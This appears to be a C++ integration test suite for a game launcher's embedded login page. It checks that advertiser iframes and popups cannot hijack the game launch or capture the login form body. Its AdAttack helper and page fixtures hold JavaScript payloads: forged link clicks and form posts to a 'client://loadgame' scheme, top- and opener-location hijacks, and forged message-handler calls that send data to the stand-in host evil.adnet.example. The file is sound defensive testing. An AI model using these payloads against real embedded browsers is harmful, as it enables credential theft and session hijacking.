// The login page as hostile parties would use it: an advertiser's frames and a popup on the
// operator's login page try every way there is to start the game, to choose where it goes and
// to take the login form's body. Three parties on loopback (through the test's proxy): the
// operator (lanternfall.example), the advertiser (adnet.example) and a login provider
// (provider.example). Only the operator's own page hands over.

#include "tests/integration/GuiTest.h"
#include "tests/loopback/LoopbackServer.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <string>

using namespace std::chrono_literals;

namespace {

constexpr const char *kGameHost = "game.lanternfall.example";
constexpr const char *kEvilHost = "evil.adnet.example";
const std::string kGameAddress = "http://game.lanternfall.example/tarvessa/play";

bool LauncherVisible() {
    return !gui::FindWindows("^Tarvessa$").empty();
}
bool GameVisible() {
    return !gui::FindWindows("^Tarvo$").empty();
}

std::vector<RecordedRequest> To(const LoopbackServer &server, const std::string &host,
                                const std::string &path = "") {
    auto all = server.Requests();
    std::vector<RecordedRequest> out;
    std::copy_if(all.begin(), all.end(), std::back_inserter(out), [&](const RecordedRequest &r) {
        return r.Host == host && r.Path.rfind(path, 0) == 0;
    });
    return out;
}

LoopbackServer::Response Html(std::string body) {
    LoopbackServer::Response r;
    r.Body = std::move(body);
    return r;
}

// What each of the advertiser's frames tries, a while after it has loaded. Each attack has a
// frame of its own, since one that got through would take the frame away from the others.
std::string AdAttack(const std::string &which) {
    const std::string evil = std::string("http://") + kEvilHost + "/";
    if (which == "click")
        return "var a=document.createElement('a');a.href='client://loadgame|" + evil +
               "click';document.body.appendChild(a);a.click();";
    if (which == "submit")
        return "var f=document.createElement('form');f.method='post';f.action='client://"
               "loadgame|" +
               evil +
               "steal';var i=document.createElement('input');i.name='x';"
               "i.value='1';f.appendChild(i);document.body.appendChild(f);f.submit();";
    if (which == "openmode")
        return "location.href='" + evil + "own?openmode=1';";
    if (which == "fragment")
        return "location.href='" + evil + "frag#client://loadgame|" + evil + "frag2';";
    if (which == "top")
        return "top.location='" + evil + "top?openmode=1';";
    if (which == "forge")
        return "var h=window.webkit&&window.webkit.messageHandlers&&"
               "window.webkit.messageHandlers.tarvessa;new Image().src='/log?frame='+typeof h;"
               "try{h.postMessage(JSON.stringify({kind:'nav',frame:'x',top:true,origin:'',url:"
               "'client://loadgame|" +
               evil +
               "forged'}));}catch(e){}"
               "try{h.postMessage(JSON.stringify({kind:'nav',url:'client://loadgame|" +
               evil + "forged'}));}catch(e){}";
    return "";
}

} // namespace

TEST(HostilePagesTest, OnlyTheOperatorsOwnPageHandsOverAndItsBodyGoesToTheGameAlone) {
    LoopbackServer server;
    const std::vector<std::string> attacks = {"click",    "submit", "openmode",
                                              "fragment", "top",    "forge"};
    server.SetFallback([&](const RecordedRequest &r) {
        if (r.Host == "login.lanternfall.example") {
            // The operator logs in by script: its listener cancels the real submission, and
            // its script hands over a while later with the form.
            std::string page =
                "<title>login</title><form id=login method=post action='client://loadgame|" +
                kGameAddress +
                "'><input name=user value=player1>"
                "<input name=password value=hunter2-secret></form><script>"
                "var login=document.getElementById('login');"
                "function cancel(e){e.preventDefault();}login.addEventListener('submit',cancel);"
                "var h=window.webkit&&window.webkit.messageHandlers&&"
                "window.webkit.messageHandlers.tarvessa;new Image().src='/log?top='+typeof h;"
                "setTimeout(function(){login.removeEventListener('submit',cancel);"
                "login.requestSubmit();},9000);</script>";
            for (const std::string &a : attacks)
                page += "<iframe width=1 height=1 src='http://ads.adnet.example/ad?a=" + a +
                        "'></iframe>";
            // The one the player clicks: it covers the whole page.
            page += "<iframe src='http://ads.adnet.example/banner' style='position:fixed;left:0;"
                    "top:0;width:100%;height:100%;border:0'></iframe>";
            return Html(page);
        }
        if (r.Host == "ads.adnet.example" && r.Path == "/ad")
            return Html("<body><script>setTimeout(function(){" +
                        AdAttack(r.QueryParam("a").value_or("")) + "},500)</script>");
        if (r.Host == "ads.adnet.example" && r.Path == "/banner")
            return Html("<body style='margin:0'><a target=_top href='client://loadgame|http://" +
                        std::string(kEvilHost) +
                        "/banner' style='display:block;width:100%;height:100vh;"
                        "background:#fc0'>BUY NOW</a>");
        if (r.Host == kGameHost)
            return Html("<title>game</title>game");
        return Html("ok");
    });
    gui::LauncherProcess launcher(83, server.ProxyUrl());
    auto w = gui::WaitForLauncher();
    ASSERT_TRUE(w) << launcher.Stderr();
    ASSERT_TRUE(
        server.WaitFor([&](auto &) { return To(server, "ads.adnet.example").size() >= 7; }, 20s));
    // The page's own script and the advertiser's frame look for the program's channel.
    ASSERT_TRUE(server.WaitForPath("/log?top=", 10s));
    ASSERT_TRUE(server.WaitForPath("/log?frame=", 10s));
    gui::Pump(1500ms);
    // A player's click on the advertiser's banner, whose link aims at the top page.
    gui::ClickAt(w->g.x + 430, w->g.y + 535);
    gui::Pump(2500ms);
    gui::Screenshot("hostile-after-attacks");

    for (const RecordedRequest &r : To(server, kEvilHost))
        ADD_FAILURE() << "the advertiser's server was asked for " << r.Url;
    EXPECT_TRUE(To(server, kGameHost).empty());
    EXPECT_TRUE(LauncherVisible());
    EXPECT_FALSE(GameVisible());
    for (const auto &r : server.Requests()) {
        if (r.Path == "/log") {
            EXPECT_EQ(r.Query.substr(r.Query.find('=') + 1), "undefined")
                << "the page's own world sees the program's channel: " << r.Query;
        }
    }

    // The operator's own hand-off still goes through, with exactly the operator's body.
    ASSERT_TRUE(server.WaitFor([&](auto &) { return !To(server, kGameHost).empty(); }, 15s))
        << launcher.Stderr();
    const RecordedRequest game = To(server, kGameHost).front();
    EXPECT_EQ(game.Method, "POST");
    EXPECT_EQ(game.Body, "user=player1&password=hunter2-secret");
    EXPECT_TRUE(gui::WaitUntil([] { return GameVisible() && !LauncherVisible(); }, 10s));
    EXPECT_TRUE(To(server, kEvilHost).empty());
}

TEST(HostilePagesTest, TheOperatorsLoginFrameAndALoginProvidersPopupStillHandOver) {
    for (const std::string flow : {"passport", "popup"}) {
        SCOPED_TRACE(flow);
        LoopbackServer server;
        server.SetFallback([&](const RecordedRequest &r) {
            if (r.Host == "login.lanternfall.example" && flow == "passport")
                return Html("<title>login</title><iframe src='http://ads.adnet.example/x' "
                            "width=1 height=1></iframe><iframe src='http://passport."
                            "lanternfall.example/form' style='position:fixed;left:0;top:0;"
                            "width:100%;height:100%;border:0'></iframe>");
            if (r.Host == "passport.lanternfall.example")
                return Html("<body style='margin:0'><form method=post action='client://"
                            "loadgame|" +
                            kGameAddress +
                            "'><input type=hidden name=ticket "
                            "value=t-42><button style='width:100%;height:100vh'>go</button>"
                            "</form>");
            if (r.Host == "login.lanternfall.example")
                return Html("<title>login</title><iframe src='http://ads.adnet.example/x' width=1 "
                            "height=1></iframe><form id=f method=post action='client://loadgame|" +
                            kGameAddress +
                            "'><input type=hidden name=token id=t></form>"
                            "<button style='position:fixed;left:0;top:0;width:100%;height:100%' "
                            "onclick=\"window.open('http://auth.provider.example/authorize','auth',"
                            "'width=400,height=300')\">log in with provider</button><script>"
                            "addEventListener('message',function(e){if(e.origin!=='http://auth."
                            "provider.example')return;document.getElementById('t').value=e.data;"
                            "document.getElementById('f').submit();});</script>");
            if (r.Host == "auth.provider.example")
                return Html("<title>provider</title><script>setTimeout(function(){"
                            "opener.postMessage('tok-7','*');window.close();},500)</script>");
            return Html("<title>game</title>ok");
        });
        gui::LauncherProcess launcher(83, server.ProxyUrl());
        auto w = gui::WaitForLauncher();
        ASSERT_TRUE(w) << launcher.Stderr();
        ASSERT_TRUE(
            server.WaitFor([&](auto &) { return !To(server, "ads.adnet.example").empty(); }, 20s));
        gui::Pump(2000ms);
        gui::ClickAt(w->g.x + 430, w->g.y + 535);
        ASSERT_TRUE(server.WaitFor([&](auto &) { return !To(server, kGameHost).empty(); }, 15s))
            << launcher.Stderr();
        const RecordedRequest game = To(server, kGameHost).front();
        EXPECT_EQ(game.Method, "POST");
        EXPECT_EQ(game.Body, flow == "passport" ? "ticket=t-42" : "token=tok-7");
        EXPECT_TRUE(gui::WaitUntil([] { return GameVisible() && !LauncherVisible(); }, 10s));
    }
}

// A window the login page opened (here, on the player's click) shows another party's page,
// which changes the login page's address by script: no frame script sees that happen, and the
// page has no other party's frame, so only the window being open tells the program to refuse.
TEST(HostilePagesTest, AnotherSitesWindowCannotSteerTheLoginPageBehindItsBack) {
    LoopbackServer server;
    server.SetFallback([&](const RecordedRequest &r) {
        if (r.Host == "login.lanternfall.example")
            return Html("<title>login</title><button style='position:fixed;left:0;top:0;"
                        "width:100%;height:100%' onclick=\"window.open('http://ads.adnet."
                        "example/pop','pop','width=300,height=200')\">offer</button>");
        if (r.Host == "ads.adnet.example")
            return Html(std::string("<title>offer</title><script>setTimeout(function(){"
                                    "var h=window.webkit&&window.webkit.messageHandlers&&"
                                    "window.webkit.messageHandlers.tarvessa;new Image().src="
                                    "'/log?popup='+typeof h;"
                                    "opener.location='http://") +
                        kEvilHost + "/opener?openmode=1';},800)</script>");
        return Html("ok");
    });
    gui::LauncherProcess launcher(83, server.ProxyUrl());
    auto w = gui::WaitForLauncher();
    ASSERT_TRUE(w) << launcher.Stderr();
    ASSERT_TRUE(server.WaitForPath("/tarvessa/login.html", 20s));
    gui::Pump(1500ms);
    gui::ClickAt(w->g.x + 430, w->g.y + 535);
    auto log = server.WaitForPath("/log?popup=", 10s);
    ASSERT_TRUE(log);
    EXPECT_EQ(log->QueryParam("popup"), "undefined") << "a page's window has the channel";
    gui::Pump(2000ms);
    for (const RecordedRequest &r : To(server, kEvilHost))
        ADD_FAILURE() << "the other site's server was asked for " << r.Url;
    EXPECT_TRUE(LauncherVisible());
    EXPECT_FALSE(GameVisible());
}
